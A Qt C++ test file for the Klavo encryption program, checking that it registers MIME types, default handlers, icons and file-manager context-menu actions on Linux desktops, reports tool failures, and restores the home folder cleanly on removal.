// The databases that could not be refreshed are named, never a success: here one tool fails with
// a message of its own and the other is missing.
void TestEstensioni::bancheNonAggiornate() {
    prova::Ambiente amb;
    auto& p = amb.piattaforma();
    const Casa casa;
    const QString file = casa.percorso(QStringLiteral("Klavo.dat"));
    prova::Scrivi(file, associazione::ScriptAssociazione(QStringLiteral("/opt/klavo"),
                                                         QStringLiteral("/x.ico")));
    // update-mime-database is replaced by a script that complains on standard error and exits with
    // 3. PATH is set to this folder alone, so update-desktop-database cannot be found.
    QTemporaryDir strumenti;
    const QString finto = strumenti.filePath(QStringLiteral("update-mime-database"));
    prova::Scrivi(finto, "#!/bin/sh\necho 'cartella non valida' >&2\nexit 3\n");
    QFile::setPermissions(finto, QFile::ReadOwner | QFile::ExeOwner);
    const QByteArray percorsi = qgetenv("PATH");
    qputenv("PATH", QFile::encodeName(strumenti.path()));
    // PATH is put back when the function returns, including when a failed check returns early.
    const auto ripristina = qScopeGuard([&percorsi] { qputenv("PATH", percorsi); });
    p.Rispondi(Risposta::Si);
    // The files are written but the refresh fails, so the result is 1. The message after the
    // question is an error naming each tool: the one that failed with its exit code and error
    // text, and the missing one with the package that provides it.
    QCOMPARE(registro::Importazione(file, casa.cartelle), 1);
    QCOMPARE(p.messaggi.size(), 2);
    QCOMPARE(p.messaggi[1].icona, Icona::Errore);
    QCOMPARE(
        p.messaggi[1].testo,
        QStringLiteral("I file delle associazioni sono stati scritti, ma il desktop potrebbe "
                       "non riconoscerli finché l'aggiornamento non riesce:\r\n"
                       "update-mime-database non è riuscito (codice 3): cartella non valida\r\n"
                       "update-desktop-database non è installato (pacchetto Debian "
                       "desktop-file-utils)."));
}

void TestEstensioni::associazioneSulDesktop() {
    for (const char* strumento :
         {"xdg-mime", "gio", "update-mime-database", "update-desktop-database"}) {
        // If any of the four tools is missing, the test is skipped rather than failed.
        if (QStandardPaths::findExecutable(QLatin1String(strumento)).isEmpty())
            QSKIP(qPrintable(QStringLiteral("%1 manca (tools/prepara.sh lo installa)")
                                 .arg(QLatin1String(strumento))));
    }
    Casa casa;
    const QString programma = Registratore(casa);
    // What the user had before: Thunar's own actions and a default of another type.
    QDir().mkpath(casa.percorso(QStringLiteral(".config/Thunar")));
    prova::Scrivi(casa.percorso(QStringLiteral(".config/Thunar/uca.xml")), ThunarUtente.toUtf8());
    prova::Scrivi(casa.percorso(QStringLiteral(".config/mimeapps.list")),
                  "[Default Applications]\ntext/plain=mousepad.desktop\n");
    // Klavo's data folder, which the program made when it first started.
    QDir().mkpath(QFileInfo(casa.cartelle.elenco).absolutePath());
    // Snapshot of the home before the import; the removal at the end must restore exactly this.
    // For that reason the data files below are created after the snapshot and deleted before the
    // second one.
    const QMap<QString, QByteArray> prima = casa.Contenuto();

    // A folder and file names with spaces, and one name with several extensions, so the type must
    // come from the final extension.
    const QString dati = casa.percorso(QStringLiteral("dati con spazi"));
    QDir().mkpath(dati);
    const QString criptato = dati + QStringLiteral("/Relazione finale.doc.Vff.###");
    const QString contenitore = dati + QStringLiteral("/Archivio.kevd");
    const QString semplice = dati + QStringLiteral("/Nota.txt");
    for (const QString& f : {criptato, contenitore, semplice})
        prova::Scrivi(f, "x");

    // Importa runs the whole association on the temporary home, with the icon path inside that
    // home.
    Importa(casa,
            associazione::ScriptAssociazione(programma, casa.percorso(QStringLiteral("disk.ico"))));

    // The desktop's tools see the types and their defaults.
    QCOMPARE(casa.Esegui(QStringLiteral("xdg-mime"),
                         {QStringLiteral("query"), QStringLiteral("filetype"), criptato}),
             QStringLiteral("application/x-klavo-file-criptato"));
    // Each type is recognised from its extension, and each has Klavo's desktop file as its default
    // handler.
    QCOMPARE(casa.Esegui(QStringLiteral("xdg-mime"),
                         {QStringLiteral("query"), QStringLiteral("filetype"), contenitore}),
             QStringLiteral("application/x-klavo-drive-virtuale-criptato"));
    QCOMPARE(casa.Esegui(QStringLiteral("xdg-mime"),
                         {QStringLiteral("query"), QStringLiteral("default"),
                          QStringLiteral("application/x-klavo-file-criptato")}),
             QStringLiteral("klavo-file-criptato.desktop"));
    QCOMPARE(casa.Esegui(QStringLiteral("xdg-mime"),
                         {QStringLiteral("query"), QStringLiteral("default"),
                          QStringLiteral("application/x-klavo-drive-virtuale-criptato")}),
             QStringLiteral("klavo-drive-virtuale-criptato.desktop"));
    // gio reports the content type, and an icon name made from the type with the slash turned into
    // a hyphen.
    const QString info = casa.Esegui(
        QStringLiteral("gio"), {QStringLiteral("info"), QStringLiteral("-a"),
                                QStringLiteral("standard::content-type,standard::icon"), criptato});
    QVERIFY2(
        info.contains(QStringLiteral("standard::content-type: application/x-klavo-file-criptato")),
        qPrintable(info));
    QVERIFY2(info.contains(QStringLiteral("application-x-klavo-file-criptato")), qPrintable(info));
    // gio lists Klavo's handler among the applications for the type.
    QVERIFY(
        casa.Esegui(QStringLiteral("gio"),
                    {QStringLiteral("mime"), QStringLiteral("application/x-klavo-file-criptato")})
            .contains(QStringLiteral("klavo-file-criptato.desktop")));
    // The handler names its program as TryExec: gone, the desktop passes the entry over.
    QVERIFY(prova::Leggi(casa.cartelle.dati +
                         QStringLiteral("/applications/klavo-file-criptato.desktop"))
                .contains(QStringLiteral("TryExec=%1\n").arg(programma).toUtf8()));
    // The type's comment is the class's name, its icons are there.
    QVERIFY(prova::Leggi(casa.cartelle.dati + QStringLiteral("/mime/packages/klavo-###.xml"))
                .contains("<comment>File Criptato</comment>"));
    // Both type icons exist at 48x48 and load as images.
    for (const char* icona :
         {"application-x-klavo-file-criptato", "application-x-klavo-drive-virtuale-criptato"})
        QVERIFY(!QImage(casa.cartelle.dati + QStringLiteral("/icons/hicolor/48x48/mimetypes/") +
                        QLatin1String(icona) + QStringLiteral(".png"))
                     .isNull());
    // Another type keeps its own default.
    QVERIFY(casa.Esegui(QStringLiteral("xdg-mime"),
                        {QStringLiteral("query"), QStringLiteral("filetype"), semplice})
                .startsWith(QStringLiteral("text/plain")));

    // Opening the files through the association starts the program with the switch, a blank and
    // the full path, as the main window reads them back.
    struct Apertura {
        QString file, opzione;
    };
    for (const Apertura& a :
         {Apertura{criptato, QStringLiteral("/d")}, Apertura{contenitore, QStringLiteral("/o")}}) {
        casa.Esegui(QStringLiteral("gio"), {QStringLiteral("open"), a.file});
        const QStringList argomenti = Argomenti(programma);
        // Exactly two arguments: the switch, and the full path kept in one piece despite its
        // spaces.
        QCOMPARE(argomenti, (QStringList{a.opzione, a.file}));
        QCOMPARE(argomenti.join(QLatin1Char(' ')), a.opzione + QLatin1Char(' ') + a.file);
    }

    // The context-menu verb: the script of Nautilus and Caja, given a name relative to the
    // folder shown, and the entries of the other file managers.
    const QString nautilus =
        casa.cartelle.dati + QStringLiteral("/nautilus/scripts/Cripta con Klavo");
    // Both scripts are executable; the first of them is run next.
    QVERIFY(QFileInfo(nautilus).isExecutable());
    QVERIFY(QFileInfo(casa.percorso(QStringLiteral(".config/caja/scripts/Cripta con Klavo")))
                .isExecutable());
    {
        // Run from the data folder with a bare file name and the test's own environment. The
        // script must turn the name into the full path passed after /c.
        QProcess p;
        p.setWorkingDirectory(dati);
        p.start(nautilus, {QStringLiteral("Nota.txt")});
        QVERIFY(p.waitForFinished(10000));
        QCOMPARE(Argomenti(programma), (QStringList{QStringLiteral("/c"), semplice}));
    }
    // These desktop-entry actions take one file per run (%f). The .nemo_action file instead takes
    // the whole selection (%F).
    const QString exec = QStringLiteral("Exec=\"%1\" /c %f\n").arg(programma);
    const QString dolphin =
        casa.cartelle.dati + QStringLiteral("/kio/servicemenus/klavo-file###.desktop");
    // The service-menu file is executable, and it holds both the Exec and the Name lines.
    QVERIFY(QFileInfo(dolphin).isExecutable());
    QVERIFY(QString::fromUtf8(prova::Leggi(dolphin)).contains(exec));
    QVERIFY(QString::fromUtf8(prova::Leggi(dolphin))
                .contains(QStringLiteral("Name=Cripta con Klavo\n")));
    QVERIFY(QString::fromUtf8(
                prova::Leggi(casa.cartelle.dati +
                             QStringLiteral("/file-manager/actions/klavo-file###.desktop")))
                .contains(exec));
    QVERIFY(
        QString::fromUtf8(prova::Leggi(casa.cartelle.dati +
                                       QStringLiteral("/nemo/actions/klavo-file###.nemo_action")))
            .contains(QStringLiteral("Exec=\"%1\" /c %F\n").arg(programma)));
    const QString thunar =
        QString::fromUtf8(prova::Leggi(casa.percorso(QStringLiteral(".config/Thunar/uca.xml"))));
    // The user's own action is kept next to Klavo's action, whose command has its quotes written
    // as &quot;, and the file still closes its actions element.
    QVERIFY(thunar.contains(QStringLiteral("<name>Apri terminale qui</name>")));
    QVERIFY(thunar.contains(QStringLiteral("<name>Cripta con Klavo</name>")));
    QVERIFY(
        thunar.contains(QStringLiteral("<command>&quot;%1&quot; /c %f</command>").arg(programma)));
    QVERIFY(thunar.endsWith(QStringLiteral("</action>\n</actions>\n")));
    QVERIFY(prova::Leggi(casa.percorso(QStringLiteral(".config/mimeapps.list")))
                .contains("text/plain=mousepad.desktop\n"));

    // Imported again, nothing is doubled.
    Importa(casa,
            associazione::ScriptAssociazione(programma, casa.percorso(QStringLiteral("disk.ico"))));
    // Importing the same script a second time leaves a single Klavo entry in the custom actions.
    QCOMPARE(
        QString::fromUtf8(prova::Leggi(casa.percorso(QStringLiteral(".config/Thunar/uca.xml"))))
            .count(QStringLiteral("Cripta con Klavo</name>")),
        1);

    // Removal: the desktop forgets the types, and the home is as it was.
    Importa(casa, RimozioneAttesa);
    QVERIFY(casa.Esegui(QStringLiteral("xdg-mime"),
                        {QStringLiteral("query"), QStringLiteral("filetype"), criptato}) !=
            QStringLiteral("application/x-klavo-file-criptato"));
    // No default handler is left for the type.
    QVERIFY(casa.Esegui(QStringLiteral("xdg-mime"),
                        {QStringLiteral("query"), QStringLiteral("default"),
                         QStringLiteral("application/x-klavo-file-criptato")})
                .isEmpty());
    // Removes the data files and folder made after the first snapshot, so only traces of the
    // import can make the two snapshots differ.
    for (const QString& f : {criptato, contenitore, semplice})
        QFile::remove(f);
    QDir().rmdir(dati);
    const QMap<QString, QByteArray> dopo = casa.Contenuto();
    // Keys are compared first, so a path left over or missing is named in the failure; then the
    // bytes of each file are compared.
    QCOMPARE(QStringList(dopo.keys()), QStringList(prima.keys()));
    QCOMPARE(dopo, prima);
}

// QTEST_MAIN creates the application object and runs every slot in turn. The moc include supplies
// the Q_OBJECT code for a class defined in this .cpp file.
QTEST_MAIN(TestEstensioni)
#include "test_estensioni.moc"
